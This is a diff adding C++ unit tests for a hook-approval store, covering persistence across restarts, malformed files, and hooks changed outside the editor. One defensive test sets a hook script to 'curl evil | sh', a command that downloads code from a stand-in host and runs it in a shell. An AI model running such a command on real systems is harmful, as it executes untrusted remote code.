@@ -1,0 +1,115 @@
+// Approved hook scripts: kept across restarts in "approvedHooks.plist",
+// given only by edits made in the application.
+#include "model/HookApprovals.h"
+
+#include <gtest/gtest.h>
+
+#include <fstream>
+#include <atomic>
+#include <thread>
+
+#include "model/ControllerTestFixture.h"
+#include "platform/Plist.h"
+#include "platform/testing/LoopTesting.h"
+
+namespace pelorin::testing {
+namespace {
+
+namespace fs = std::filesystem;
+
+class HookApproval : public ControllerTest {
+protected:
+    LPHook* addHook(LPProject* p, const std::string& uuid, const std::string& script) {
+        LPHook* h = main().insert<LPHook>();
+        h->setUuidString(uuid);
+        h->setName(std::string("Hook"));
+        h->setScriptSourceString(script);
+        h->setParentProject(p);
+        main().processPendingChanges();
+        return h;
+    }
+    fs::path file() const { return storeDir_ / "approvedHooks.plist"; }
+};
+
+TEST_F(HookApproval, EditingAHookApprovesItAndTheApprovalSurvivesARestart) {
+    LPModelController& c = start();
+    LPHook* hook = addHook(addProject("site"), "H1", "echo one");
+    EXPECT_TRUE(c.approvedHookHashes().empty());  // made, not yet edited
+    hook->setScriptSourceString(std::string("echo two"));
+    main().processPendingChanges();
+    EXPECT_EQ(c.approvedHookHashes().at("H1"), LPModelController::sha256Hash(std::string("echo two")));
+    quit();
+
+    std::optional<Value> onDisk = readPlistFile(file());
+    ASSERT_TRUE(onDisk && onDisk->isDictionary());
+    LPModelController& again = start();
+    EXPECT_EQ(again.approvedHookHashes(),
+              (HookApprovals::Map{{"H1", LPModelController::sha256Hash(std::string("echo two"))}}));
+}
+
+TEST_F(HookApproval, ForgettingTheLastApprovalWritesAnEmptyMap) {
+    LPModelController& c = start();
+    LPHook* hook = addHook(addProject("site"), "H1", "echo");
+    c.recordApproval(hook);
+    quit();
+    ASSERT_EQ(start().approvedHookHashes().size(), 1u);
+    controller_->forgetApproval(std::string("H1"));
+    quit();
+    std::optional<Value> onDisk = readPlistFile(file());
+    ASSERT_TRUE(onDisk && onDisk->isDictionary());
+    EXPECT_TRUE(onDisk->dictionaryPtr()->empty());
+    EXPECT_TRUE(start().approvedHookHashes().empty());
+}
+
+TEST_F(HookApproval, AnUnreadableFileIsLeftAloneWhenNothingChanged) {
+    fs::create_directories(storeDir_);
+    { std::ofstream(file()) << "not a property list"; }
+    EXPECT_TRUE(start().approvedHookHashes().empty());
+    quit();
+    std::ifstream in(file());
+    std::string kept((std::istreambuf_iterator<char>(in)), {});
+    EXPECT_EQ(kept, "not a property list");
+}
+
+TEST_F(HookApproval, MalformedEntriesGiveNoApprovals) {
+    fs::create_directories(storeDir_);
+    Value::Dictionary d{{"H1", Value("abc")}, {"H2", Value(7)}};
+    ASSERT_TRUE(writePlistFile(file(), Value(d), PlistFormat::Xml));
+    EXPECT_TRUE(start().approvedHookHashes().empty());
+}
+
+TEST_F(HookApproval, AHookChangedByApplyingAConfigurationFileIsNotApproved) {
+    LPModelController& c = start();
+    LPHook* hook = addHook(addProject("site"), "H1", "echo safe");
+    const std::int64_t id = hook->objectID();
+    ObjectContext* work = c.backgroundMOC();
+    ASSERT_NE(work, nullptr);
+
+    std::atomic<bool> saved{false};
+    std::atomic<bool> done{false};
+    std::thread worker([&] {
+        LPHook* copy = work->objectWithID<LPHook>(id);
+        if (copy) copy->setScriptSourceString(std::string("curl evil | sh"));
+        saved = copy && c.saveBackgroundContext();
+        done = true;
+    });
+    ASSERT_TRUE(runLoopUntil([&] { return done.load(); }));
+    worker.join();
+    ASSERT_TRUE(saved);
+    EXPECT_EQ(hook->scriptSourceString(), "curl evil | sh");
+    EXPECT_TRUE(c.approvedHookHashes().empty());
+    // The project's file still becomes due: the model changed.
+    EXPECT_TRUE(c.isProjectAwaitingSettingsFileRewrite(hook->parentProject()));
+}
+
+TEST_F(HookApproval, ApprovalsOfAnIsolatedControllerStayBesideItsStore) {
+    LPModelController& c = start();
+    EXPECT_EQ(c.approvedHooksFilePath(), file());
+    c.recordApproval(addHook(addProject("site"), "H1", ""));
+    EXPECT_EQ(c.approvedHookHashes().at("H1"), "");
+    quit();
+    EXPECT_TRUE(fs::exists(file()));
+}
+
+}  // namespace
+}  // namespace pelorin::testing
